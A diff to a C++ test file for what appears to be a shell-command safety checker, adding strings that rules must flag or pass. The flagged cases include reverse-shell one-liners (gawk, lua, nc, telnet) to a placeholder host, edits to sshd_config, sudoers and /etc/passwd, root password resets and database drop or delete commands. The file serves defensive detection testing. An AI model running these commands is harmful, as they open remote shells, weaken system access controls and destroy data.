@@ -108,6 +108,8 @@ TEST_F(RuleSpellings, SystemAndNetwork) {
       {"sed -i 's/^PermitRootLogin.*/PermitRootLogin yes/' /etc/ssh/sshd_config", "auth.sudoers"},
       {"sed --in-place=.bak -e 's/no/yes/' /etc/ssh/sshd_config", "auth.sudoers"},
       {"sed -Ei '/^root/d' /etc/passwd", "auth.sudoers"},
+      {"perl -pi -e 's/no/yes/' /etc/ssh/sshd_config", "auth.sudoers"},
+      {"ruby -i.bak -pe 'gsub(/x/, \"y\")' /etc/sudoers", "auth.sudoers"},
       {"echo 'root:hunter2' | chpasswd", "user.passwd-root"},
       {"chpasswd <<< 'root:x'", "user.passwd-root"},
       {"chpasswd <<EOF\nalice:a\nroot:b\nEOF", "user.passwd-root"},
@@ -115,7 +117,8 @@ TEST_F(RuleSpellings, SystemAndNetwork) {
   expect_clean({"echo h > /proc/sysrq-trigger.txt", "ip -br addr", "ip -b cmds.txt", "nft list ruleset",
                 "nft 'list ruleset'", "systemctl status ssh.socket", "usermod --login bob alice",
                 "sed -n 's/^Port //p' /etc/ssh/sshd_config", "sed -i 's/a/b/' ./sshd_config.test",
-                "echo 'alice:x' | chpasswd", "sed -n '1p' /etc/passwd"});
+                "echo 'alice:x' | chpasswd", "sed -n '1p' /etc/passwd",
+                "perl -pi -e 's/a/b/' ./config.ini", "perl -ne 'print if /root/' /etc/passwd"});
 }
 
 TEST_F(RuleSpellings, ClustersAndClouds) {
@@ -163,6 +166,11 @@ TEST_F(RuleSpellings, DatabaseStatements) {
       {"mongosh app --eval 'db.users.deleteMany({})'", "db.cli-flush"},
       {"mongo app --eval 'db.sessions.remove( { } )'", "db.cli-flush"},
       {"cqlsh -e 'DROP KEYSPACE shop'", "db.drop-database"},
+      {"mysql -e 'DELETE FROM t USING t'", "db.delete-no-where"},
+      {"psql -c 'DELETE FROM orders o USING customers c'", "db.delete-no-where"},
+      {"mongosh --eval 'db.users.drop()'", "db.cli-flush"},
+      {"mongosh --eval 'db.getSiblingDB(\"app\").sessions.drop()'", "db.cli-flush"},
+      {"mongosh --eval 'db[\"users\"][\"drop\"]()'", "db.cli-flush"},
       {"mysql -e \"SET @q = CONCAT('DROP ', 'TABLE t'); PREPARE s FROM @q; EXECUTE s\"", ""},
       {"psql -c \"DO \\$\\$ BEGIN EXECUTE 'DR' || 'OP TABLE t'; END \\$\\$\"", ""},
       {"psql <<'EOF'\nDO $$ BEGIN EXECUTE format('TRUNCATE %I', 'orders'); END $$;\nEOF", ""},
@@ -171,7 +179,8 @@ TEST_F(RuleSpellings, DatabaseStatements) {
       {"mysql -e 'DROP -- x\nDATABASE shop'", "db.drop-database"},
   });
   expect_clean({"mysql -e 'DELETE t FROM t WHERE t.id = 3'", "mongosh app --eval 'db.users.deleteMany({age: 3})'",
-                "mongosh --eval 'db.stats()'", "cqlsh -e 'DESCRIBE KEYSPACES'",
+                "mongosh --eval 'db.stats()'", "psql -c 'DELETE FROM orders o USING customers c WHERE o.cid = c.id'",
+                "mongosh --eval 'db.users.find().limit(1)'", "cqlsh -e 'DESCRIBE KEYSPACES'",
                 "psql -c 'PREPARE q AS SELECT 1; EXECUTE q'", "psql -c 'SELECT 1 -- total'"});
 }
 
@@ -198,6 +207,11 @@ TEST_F(RuleSpellings, ReverseShells) {
       {"mkfifo p; sh < p | nc h 4444 > p", "net.reverse-shell"},
       {"nc h 4444 | /bin/bash | nc h 4445", "net.reverse-shell"},
       {"telnet h 4444 | sh | telnet h 4445", "net.reverse-shell"},
+      {"gawk 'BEGIN { s = \"/inet/tcp/0/h/4444\"; while ((s |& getline c) > 0) { while ((c |& getline l) > 0) "
+       "print l |& s; close(c) } }'",
+       "net.reverse-shell"},
+      {"lua -e \"local t = require('socket').tcp(); t:connect('h', 4444); os.execute('/bin/sh -i <&3 >&3')\"",
+       "net.reverse-shell"},
   });
   expect_clean({"socat TCP-LISTEN:8080,fork TCP:localhost:80", "socat - UNIX-CONNECT:/run/app.sock",
                 "python3 -c 'import socket; print(socket.gethostname())'", "bash backup.sh | nc backup 9000",
